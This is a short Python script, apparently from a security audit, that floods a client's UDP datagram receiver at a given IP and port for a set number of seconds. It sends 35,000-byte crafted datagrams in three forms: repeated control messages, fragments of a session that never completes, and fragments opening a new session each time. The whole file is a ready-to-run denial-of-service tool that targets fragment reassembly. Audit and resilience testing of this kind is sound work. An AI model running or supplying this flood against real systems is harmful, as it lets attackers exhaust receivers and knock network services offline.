"""Floods a client's datagram receiver as the audit did: 35,000-byte payloads
from one host for a given time, mixing three forms in turn: a whole control
message of code 143 (never a repeat), a fragment of a message that never
completes in one session, and a fragment of a new session each time.

usage: datagram_flood.py DESTINATION_IP PORT SECONDS
"""
import socket
import struct
import sys
import time

PAYLOAD = 35000
SIGNALLING = 2


def datagram(group, sequence, count, session, code):
    # group, sequence, length, fragment count, session, sender, receiver, code, datatype
    header = struct.pack(">IIHHIIIBB", group, sequence, PAYLOAD, count, session, 4242, 0, code, SIGNALLING)
    return header + b"\x01" * PAYLOAD


def main():
    destination = (sys.argv[1], int(sys.argv[2]))
    seconds = float(sys.argv[3])
    sender = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sender.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 4 << 20)
    end = time.monotonic() + seconds
    sent = 0
    number = 1
    while time.monotonic() < end:
        for _ in range(64):
            number += 1
            forms = (
                datagram(number, number, 1, 77, 143),  # a whole control message
                datagram(1, number, 0xFFFF, 78, 143),  # one session, never complete
                datagram(number, number, 2, 100000 + number, 143),  # a new session
            )
            for payload in forms:
                try:
                    sender.sendto(payload, destination)
                    sent += 1
                except OSError:
                    time.sleep(0.001)  # the send buffer is full: let it drain
    print(f"sent {sent} datagrams of {PAYLOAD} payload bytes in {seconds:.0f} s")


main()
